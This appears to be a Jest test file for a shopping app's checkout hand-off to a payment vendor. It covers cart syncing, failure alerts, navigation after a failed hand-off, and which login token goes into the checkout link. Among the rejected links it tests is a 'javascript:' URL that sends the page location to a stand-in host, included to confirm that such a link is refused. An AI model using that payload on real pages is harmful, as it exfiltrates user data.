/*
 * Runs the checkout hand-off against a sandbox that plays both the storefront and the vendor, then
 * compares its answer with the requests the sandbox received. The answer takes three forms: an
 * action to run, false to keep the store's own checkout, or null when there is no cart. Later
 * groups replay sign-in histories to see whose login token ends up in the link, and run a failed
 * hand-off's action on a mounted navigation to see which screens remain. Console output is
 * captured throughout, so tests can check that tokens stay out of it.
 */
import { systemDialogsControls } from '@kestrova-kit/native-sdks';
import {
  appStorageApi,
  PENDING_SIGN_IN_MS,
  storeSecretForNextSignIn,
  type ActionRecord,
} from '@kestrova-kit/core';
import { ZECPAY_LINK_CONTROL } from '@kestrova-kit/sandbox';
import { handleAction } from '@kestrova-kit/shell';
import { registerShopifyStorefront } from '@kestrova-kit/shopify';
import {
  mountTestNavigation,
  setupStorefrontSandbox,
} from '@kestrova-kit/testing';
import { act } from '@testing-library/react-native';
import axios from 'axios';
import { CHECKOUT_FAILED_MESSAGE, getCheckout } from './getCheckout';
import {
  BRAND_VENDOR_TOKEN,
  ENGRAVING,
  legacyCart,
  OUD,
  ROSE,
  useBrandCheckout,
} from './checkoutTestKit';

const sandbox = setupStorefrontSandbox();
let logged: string[] = [];

beforeEach(() => {
  logged = [];
  const keep = (...args: unknown[]) => {
    // Objects are serialised so that a token nested inside one can be found by a text search.
    // JSON.stringify returns undefined for undefined and for functions, hence the fallback to
    // String.
    logged.push(args.map(arg => JSON.stringify(arg) ?? String(arg)).join(' '));
  };
  jest.spyOn(console, 'log').mockImplementation(keep);
  jest.spyOn(console, 'warn').mockImplementation(keep);
});
afterEach(() => jest.restoreAllMocks());

/** What a failed hand-off asks for: the cart, gone back to where one is open. */
const BACK_TO_CART = { action: 'OPEN_CART', params: { backToOpen: true } };

/**
 * Reads the carts from the requests the vendor received, so the tests check what was really sent
 * and not only what the hand-off answered.
 */
const vendorCarts = () =>
  sandbox()
    .received({ path: '/zecpay/api/carts' })
    .map(entry => (entry.body as any).cart);

describe('the checkout hand-off', () => {
  it.each([
    ['with the login token', 'occ-1', '?auth-token=occ-1'],
    ['without a login token the link has no token parameter', undefined, ''],
  ])('opens the vendor page %s', async (_name, occToken, suffix) => {
    await useBrandCheckout(sandbox(), { occToken });
    const answer = await getCheckout({
      currentCart: legacyCart([
        [OUD, 1],
        [ROSE, 2],
      ]),
    });
    expect(answer).toEqual({
      action: {
        action: 'OPEN_INAPP_PAGE',
        pageId: 'OneClickCheckout',
        pageData: {
          checkoutUrl: `${sandbox().url}/zecpay/checkout/${sandbox().vendorCheckouts()[0]!.checkout}${suffix}`,
        },
      },
    });
    // The order matters: an update sets only the variants it names, so without the clear before
    // it, lines left in the web cart would reach the vendor too.
    const [clear, update] = sandbox().received({ path: '/store/cart/' });
    expect(clear!.path).toBe('/store/cart/clear.js');
    expect(update!.path).toBe('/store/cart/update.js');
    expect(update!.body).toEqual({ updates: { '800101': 1, '800201': 2 } });
    // Both calls act on the one web cart that the first answer's cookie names.
    expect(update!.headers.cookie).toMatch(/^cart=[a-f0-9]{32}$/);
    const carts = vendorCarts();
    expect(carts).toHaveLength(1);
    // The count of 3 is the 1 and 2 of the two lines, and 7001 is the numeric tail of the stored
    // customer's id.
    expect(carts[0]).toMatchObject({
      customerId: 7001,
      item_count: 3,
      attributes: { app_version: '5.9.0', kestrova_platform: 'Android' },
    });
    const vendorCall = sandbox().received({ path: '/zecpay/api/carts' })[0]!;
    expect(vendorCall.headers['content-type']).toMatch(/^text\/plain/);
    expect(vendorCall.headers['x-access-token']).toBe(BRAND_VENDOR_TOKEN);
  });

  it('still sends an engraved cart, split per line, then keeps the store checkout', async () => {
    await useBrandCheckout(sandbox());
    // Both lines are of one variant, so the web cart is asked for a single quantity of 2. The
    // first line has two attributes, more than the one that leaves an item whole, so the vendor
    // gets two items of quantity 1.
    const answer = await getCheckout({
      currentCart: legacyCart([
        [OUD, 1, ENGRAVING],
        [OUD, 1],
      ]),
    });
    expect(answer).toBe(false);
    const items = vendorCarts()[0].items;
    expect(items.map((item: any) => [item.quantity, item.properties])).toEqual([
      [1, { _Text: 'For Asha', SKU: 'ENG-OUD' }],
      [1, {}],
    ]);
    // Here false is a normal outcome and not a failure, so the shopper must see no alert.
    expect(systemDialogsControls.openAlert()).toBeUndefined();
  });

  it('tells an engraved cart that the vendor failed, then keeps the store checkout, where it is paid', async () => {
    await useBrandCheckout(sandbox());
    sandbox().failNext('/zecpay/api/carts', 1);
    const answer = await getCheckout({
      currentCart: legacyCart([[OUD, 1, ENGRAVING]]),
    });
    // The same failure with a plain cart answers with the action back to the cart. An engraved
    // cart still answers false, so it can be paid in the store's checkout.
    expect(answer).toBe(false);
    expect(systemDialogsControls.openAlert()).toMatchObject({
      title: CHECKOUT_FAILED_MESSAGE,
    });
    systemDialogsControls.pressAlertButton('OK');
  });

  // The first two rows break a request through the arrange step. The third arranges nothing,
  // because its failure comes from the different token passed in the options.
  it.each([
    ['the vendor fails', () => sandbox().failNext('/zecpay/api/carts', 1), {}],
    [
      'the web cart fails',
      () => sandbox().failNext('/store/cart/update.js', 1),
      {},
    ],
    [
      'the vendor refuses the token',
      () => undefined,
      { token: 'f'.repeat(48) },
    ],
  ])(
    'shows the alert and keeps the shopper on the cart, with no checkout behind it, when %s',
    async (_name, arrange, options) => {
      await useBrandCheckout(sandbox(), options);
      arrange();
      const answer = await getCheckout({ currentCart: legacyCart([[OUD, 1]]) });
      expect(answer).toEqual({ action: BACK_TO_CART });
      expect(systemDialogsControls.openAlert()).toMatchObject({
        title: CHECKOUT_FAILED_MESSAGE,
      });
      systemDialogsControls.pressAlertButton('OK');
      // The brand token is in use in the first two rows and the refused one in the third, so both
      // are searched for in the captured output.
      expect(logged.join('\n')).not.toContain(BRAND_VENDOR_TOKEN);
      expect(logged.join('\n')).not.toContain('f'.repeat(48));
    },
  );

  // Each row differs from the vendor's own address in scheme, host or port, even where it reaches
  // the same machine. The links are functions because the table is built before the tests run,
  // while the sandbox's address is read inside a running test.
  it.each([
    [
      'a foreign host',
      () => 'http://checkout.elsewhere.example/zecpay/checkout/1',
    ],
    [
      "another port of the vendor's host",
      () =>
        `http://127.0.0.1:${Number(new URL(sandbox().url).port) + 1}/zecpay/checkout/1`,
    ],
    [
      "the vendor's host by another name",
      () =>
        `${sandbox().url.replace('127.0.0.1', 'localhost')}/zecpay/checkout/1`,
    ],
    [
      'a javascript: address',
      // Built from parts: a script address in the source reads as eval to the linter.
      () => ['javascript', 'fetch("//x.example/?t="+location)'].join(':'),
    ],
  ])('opens nothing and gives no token to %s', async (_name, link) => {
    // A login token is stored on purpose: without one, the check that it stays out of the output
    // would prove nothing.
    await useBrandCheckout(sandbox(), { occToken: 'occ-1' });
    await axios.post(`${sandbox().url}${ZECPAY_LINK_CONTROL}`, {
      link: link(),
    });
    const answer = await getCheckout({ currentCart: legacyCart([[OUD, 1]]) });
    expect(answer).toEqual({ action: BACK_TO_CART });
    expect(systemDialogsControls.openAlert()).toMatchObject({
      title: CHECKOUT_FAILED_MESSAGE,
    });
    systemDialogsControls.pressAlertButton('OK');
    expect(logged.join('\n')).not.toContain('occ-1');
  });

  it('gives the login token only while a customer is stored', async () => {
    await useBrandCheckout(sandbox(), { occToken: 'occ-of-the-last-shopper' });
    // The customer is removed after the token was stored, so the token is still on the device
    // while nobody is signed in. The link must then come without it, and the vendor's cart must
    // name no customer.
    appStorageApi().setState({ user: null } as any);
    const answer: any = await getCheckout({
      currentCart: legacyCart([[OUD, 1]]),
    });
    expect(answer.action.pageData.checkoutUrl).toBe(
      `${sandbox().url}/zecpay/checkout/${sandbox().vendorCheckouts()[0]!.checkout}`,
    );
    expect(vendorCarts()[0].customerId).toBeNull();
  });

  it('answers null without a cart and sends nothing', async () => {
    await useBrandCheckout(sandbox());
    // Null differs from false: there is nothing to check out at all, and the vendor must not be
    // called.
    expect(await getCheckout({})).toBeNull();
    expect(sandbox().received({ path: '/zecpay/' })).toEqual([]);
  });
});

describe("the login token in a customer's checkout link", () => {
  // The third customer has a plain number as id where the others have a global id, so both forms
  // are tried as the owner of a token.
  const customers = {
    asha: { id: 'gid://shopify/Customer/7001', email: 'asha@verdalune.test' },
    ravi: { id: 'gid://shopify/Customer/7002', email: 'ravi@example.in' },
    numbered: { id: 7003, email: 'meera@example.in' },
  };
  type Who = keyof typeof customers;
  // The first element of each tuple names the step and selects its branch in the loop below. A
  // null token stands for a code login whose answer brought none.
  type Step =
    | ['signs in by code', Who, string | null]
    | ['signs in by password', Who]
    | ['a code login brings a token and fails', string]
    | ['becomes a guest without a sign-out']
    | ['waits past the sign-in time of a token'];
  // Signing in is only a change of the stored user. Code and password sign-ins therefore differ in
  // one thing: whether a token was put aside just before.
  const signIn = (who: Who) =>
    appStorageApi().setState({
      user: { accessToken: `shpat-${who}`, ...customers[who] },
    } as any);

  // The token a code login brings is kept before its sign-in, and becomes the customer's it signs in.
  it.each<[string, Step[], string]>([
    [
      'a code login: her link carries her token',
      [['signs in by code', 'asha', 'occ-asha']],
      '?auth-token=occ-asha',
    ],
    [
      'a customer with a numeric id: her link carries her token',
      [['signs in by code', 'numbered', 'occ-meera']],
      '?auth-token=occ-meera',
    ],
    [
      "the next customer after a guest without a sign-out: no token of the first's",
      [
        ['signs in by code', 'asha', 'occ-asha'],
        ['becomes a guest without a sign-out'],
        ['signs in by password', 'ravi'],
      ],
      '',
    ],
    [
      'another customer signed in by password over hers: no token of hers',
      [
        ['signs in by code', 'asha', 'occ-asha'],
        ['signs in by password', 'ravi'],
      ],
      '',
    ],
    [
      "a second code login: the link carries the second customer's token",
      [
        ['signs in by code', 'asha', 'occ-asha'],
        ['becomes a guest without a sign-out'],
        ['signs in by code', 'ravi', 'occ-ravi'],
      ],
      '?auth-token=occ-ravi',
    ],
    [
      'a code login whose answer brought no token: none of the earlier one',
      [
        ['signs in by code', 'asha', 'occ-asha'],
        ['becomes a guest without a sign-out'],
        ['signs in by code', 'ravi', null],
      ],
      '',
    ],
    [
      'a password sign-in long after a code login that never signed in: no token',
      [
        ['a code login brings a token and fails', 'occ-failed'],
        ['waits past the sign-in time of a token'],
        ['signs in by password', 'ravi'],
      ],
      '',
    ],
  ])('%s', async (_name, steps, suffix) => {
    await useBrandCheckout(sandbox());
    // The setup stores a customer and, without a token option, forgets any stored token. Emptying
    // the user makes every history start from a guest.
    appStorageApi().setState({ user: {} } as any);
    let clock = Date.now();
    // Time stands still unless a step moves it, so a slow run cannot outlast the period in which a
    // token waits for its sign-in.
    const now = jest.spyOn(Date, 'now').mockImplementation(() => clock);
    for (const step of steps) {
      if (step[0] === 'signs in by code') {
        // The token has to be put aside before the user changes, since it goes to the next
        // sign-in; in the reverse order it would wait for a later customer. Passing null must also
        // leave nothing of the earlier login's token.
        await storeSecretForNextSignIn('occ-token', step[2]);
        signIn(step[1]);
      } else if (step[0] === 'a code login brings a token and fails') {
        await storeSecretForNextSignIn('occ-token', step[1]);
      } else if (step[0] === 'signs in by password') {
        signIn(step[1]);
      } else if (step[0] === 'becomes a guest without a sign-out') {
        appStorageApi().setState({ user: {} } as any);
      } else {
        // One millisecond past the limit is enough to make the waiting token too old for the
        // sign-in that follows.
        clock += PENDING_SIGN_IN_MS + 1;
      }
    }
    // The real clock is back before the hand-off, so only the sign-in history runs on the
    // controlled time.
    now.mockRestore();
    const answer: any = await getCheckout({
      currentCart: legacyCart([[OUD, 1]]),
    });
    expect(answer.action.pageData.checkoutUrl).toBe(
      `${sandbox().url}/zecpay/checkout/${sandbox().vendorCheckouts()[0]!.checkout}${suffix}`,
    );
  });
});

describe('a failed hand-off', () => {
  const page = (pageId: string): ActionRecord => ({
    action: 'OPEN_INAPP_PAGE',
    pageId,
  });

  // The screens open when the checkout starts, and whether it replaces the one it started on (the
  // login a PLACE ORDER sign-in opened runs it so); the shopper ends on the cart each time.
  it.each<[string, ActionRecord[], boolean, string[]]>([
    [
      'started on the cart',
      [page('cartPageCheckout')],
      false,
      ['cartPageCheckout'],
    ],
    [
      'started by the sign-in PLACE ORDER asked for',
      [page('cartPageCheckout'), page('LoginOptions')],
      true,
      ['cartPageCheckout'],
    ],
    [
      'started on a login with no cart open',
      [page('product'), page('LoginOptions')],
      true,
      ['product', 'cartPageCheckout'],
    ],
  ])(
    'shows its alert over the cart when %s',
    async (_name, opened, replacePage, expected) => {
      registerShopifyStorefront();
      await useBrandCheckout(sandbox());
      const navigation = mountTestNavigation();
      // The screens are opened one after another, each awaited, so the stack has the order of the
      // list with the last one on top.
      await act(async () => {
        for (const record of opened) {
          await handleAction(record);
        }
      });
      // The failure is set only now, after the screens are open, so that it meets the hand-off's
      // own call.
      sandbox().failNext('/zecpay/api/carts', 1);
      const answer = await getCheckout({ currentCart: legacyCart([[OUD, 1]]) });
      const taken = (answer as { action: ActionRecord }).action;
      await act(async () => {
        // The action's own params are spread last and win over replacePage if both set it; here
        // they add backToOpen beside it. With the login above an open cart, the stack returns to
        // that cart and does not gain a second. With no cart open, the cart takes the login's
        // place above the product.
        await handleAction(
          replacePage
            ? { ...taken, params: { replacePage: true, ...taken.params } }
            : taken,
        );
      });
      // Above the home the container starts with.
      expect(
        navigation
          .routes()
          .slice(1)
          .map(route => route.pageId),
      ).toEqual(expected);
      // The alert must still be open after the navigation, so the shopper reads it over the cart.
      expect(systemDialogsControls.openAlert()).toMatchObject({
        title: CHECKOUT_FAILED_MESSAGE,
      });
      systemDialogsControls.pressAlertButton('OK');
      navigation.unmount();
    },
  );
});
